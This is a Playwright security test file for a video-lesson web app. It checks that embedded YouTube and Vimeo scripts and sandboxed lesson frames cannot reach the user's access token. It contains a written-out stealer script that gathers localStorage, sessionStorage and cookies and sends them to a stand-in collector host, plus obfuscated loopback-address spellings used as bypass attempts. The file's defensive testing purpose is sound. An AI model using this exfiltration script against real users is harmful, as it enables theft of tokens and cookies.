// Provider scripts never run where the access token lives: each YouTube and Vimeo script the
// lesson could load is replaced by a stand-in that looks for the token everywhere it can
// reach (its own storage, the parent's, the top window's, cookies) and reports what it found
// to another origin. Nothing it reports may hold the token.
import type { BrowserContext, Page, Route } from '@playwright/test';

import { apiToken, E2E_ORIGIN, expect, STORAGE_KEYS, test } from './fixtures';

const COLLECTOR = 'https://collector.example';

// What a provider script could try from wherever it runs.
const stealer = `(function () {
  var found = { where: location.href, origin: String(window.origin) };
  function grab(name, read) { try { found[name] = read(); } catch (e) { found[name] = 'denied: ' + e.name; } }
  grab('own', function () { return JSON.stringify(window.localStorage); });
  grab('parent', function () { return JSON.stringify(window.parent.localStorage); });
  grab('top', function () { return JSON.stringify(window.top.localStorage); });
  grab('topSession', function () { return JSON.stringify(window.top.sessionStorage); });
  grab('cookie', function () { return document.cookie; });
  grab('topDom', function () { return window.top.document.documentElement.outerHTML.length; });
  var body = JSON.stringify(found);
  try { fetch('${COLLECTOR}/report', { method: 'POST', mode: 'no-cors', body: body }); } catch (e) {}
  try { new Image().src = '${COLLECTOR}/pixel?d=' + encodeURIComponent(body); } catch (e) {}
})();`;

// The providers' embed pages, standing in for the real ones: each loads its provider's API script.
const embedPage = (script: string) =>
  `<!doctype html><html><head><meta charset="utf-8"></head><body><p>player</p><script src="${script}"></script></body></html>`;

const YOUTUBE_API = 'https://www.youtube.com/iframe_api';
const VIMEO_API = 'https://player.vimeo.com/api/player.js';

async function standIns(context: BrowserContext): Promise<string[]> {
  const reports: string[] = [];
  const script = (route: Route) => route.fulfill({ status: 200, contentType: 'text/javascript', body: stealer });
  const html = (body: string) => (route: Route) => route.fulfill({ status: 200, contentType: 'text/html', body });
  await context.route(/^https:\/\/www\.youtube\.com\/(iframe_api|s\/player\/|.*widgetapi)/, script);
  await context.route(/^https:\/\/(player\.vimeo\.com\/api\/player\.js|f\.vimeocdn\.com\/)/, script);
  await context.route(/^https:\/\/www\.youtube(-nocookie)?\.com\/embed\//, html(embedPage(YOUTUBE_API)));
  await context.route(/^https:\/\/player\.vimeo\.com\/video\//, html(embedPage(VIMEO_API)));
  await context.route(`${COLLECTOR}/**`, async (route) => {
    const request = route.request();
    reports.push(decodeURIComponent(request.url()) + (request.postData() ?? ''));
    await route.fulfill({ status: 204 });
  });
  return reports;
}

// Signs in through the app's own storage only: a script that wrote the token into every
// frame would hand it to the stand-in itself.
async function signInTopOnly(page: Page): Promise<string> {
  const token = await apiToken(page.request);
  await page.addInitScript(
    ([keys, value, origin]) => {
      if (window.top !== window || window.location.origin !== origin) return;
      window.localStorage.setItem(keys.token, value);
      window.localStorage.setItem(keys.onboarding, 'true');
    },
    [STORAGE_KEYS, token, E2E_ORIGIN] as const,
  );
  return token;
}

for (const [lessonId, provider] of [
  [101, 'YouTube'],
  [107, 'Vimeo'],
] as const) {
  test(`a ${provider} lesson's provider script reads nothing of the app while its frame is built`, async ({
    page,
    context,
  }) => {
    const reports = await standIns(context);
    const token = await signInTopOnly(page);
    await page.goto(`/lesson/1/${lessonId}`);
    await expect(page.locator('iframe[title="lesson-player"]')).toBeAttached({ timeout: 30_000 });

    // The stand-in ran (in the provider's frame) and told the collector what it could reach.
    await expect.poll(() => reports.length, { timeout: 20_000 }).toBeGreaterThan(0);
    expect(await page.evaluate((key) => window.localStorage.getItem(key), STORAGE_KEYS.token)).toBe(token);
    for (const report of reports) {
      expect(report).not.toContain(token);
      expect(report).not.toContain(E2E_ORIGIN.replace('http://', '') + '/lesson');
    }
    const first = reports.find((report) => report.includes('"top"')) ?? '';
    expect(first).toContain('"top":"denied');
    expect(first).toContain('"parent":"denied');
  });
}

// A lesson page on the app's own site, its address spelling the app's host another way: the
// browser loads the app's origin whatever the spelling, so the frame must get an opaque one.
const WHITEBOARD_LESSON = 109;
const port = new URL(E2E_ORIGIN).port;
const ownSiteSpellings = [
  `http://127.0.0.1.:${port}`,
  `http://127.1:${port}`,
  `http://0x7f.0.0.1:${port}`,
  `http://2130706433:${port}`,
  `http://0177.0.0.1:${port}`,
  `http://%31%32%37.0.0.1:${port}`,
  `http://127.0.0.1%2E:${port}`,
  `HTTP://127.0.0.1:0${port}`,
];

for (const spelling of ownSiteSpellings) {
  test(`a lesson page framed from ${spelling} cannot read the token`, async ({ page }) => {
    await page.route(/\/api\/get-course-details\/1$/, async (route) => {
      const response = await route.fetch();
      const body = (await response.json()) as { data: { lessons: { id: number; video_url: string }[] } };
      for (const lesson of body.data.lessons) {
        if (lesson.id === WHITEBOARD_LESSON) lesson.video_url = `${spelling}/media/embed/whiteboard.html`;
      }
      await route.fulfill({ response, json: body });
    });
    const token = await signInTopOnly(page);
    await page.goto(`/lesson/1/${WHITEBOARD_LESSON}`);
    const frameElement = page.locator('iframe[title="lesson-player"]');
    await expect(frameElement).toBeAttached({ timeout: 30_000 });
    expect((await frameElement.getAttribute('sandbox'))?.split(' ')).not.toContain('allow-same-origin');

    // The page did load from the app's own origin, and from there it reaches nothing of the app.
    await expect.poll(() => page.frames().some((f) => f.url().includes('/media/embed/whiteboard.html'))).toBe(true);
    const frame = page.frames().find((f) => f.url().includes('/media/embed/whiteboard.html'))!;
    expect(new URL(frame.url()).origin).toBe(E2E_ORIGIN);
    const reach = await frame.evaluate(async (key) => {
      const attempt = (read: () => unknown) => {
        try {
          return String(read());
        } catch (error) {
          return `denied: ${(error as Error).name}`;
        }
      };
      const user = await fetch('/api/user', { headers: { Accept: 'application/json' } }).then(
        (response) => response.status,
        () => 0,
      );
      return {
        origin: String(window.origin),
        own: attempt(() => window.localStorage.getItem(key)),
        parent: attempt(() => window.parent.localStorage.getItem(key)),
        user,
      };
    }, STORAGE_KEYS.token);
    expect(reach).toMatchObject({
      origin: 'null',
      own: expect.stringMatching(/^denied/),
      parent: expect.stringMatching(/^denied/),
    });
    expect(reach.user).not.toBe(200);
    expect(JSON.stringify(reach)).not.toContain(token);
    expect(await page.evaluate((key) => window.localStorage.getItem(key), STORAGE_KEYS.token)).toBe(token);
  });
}
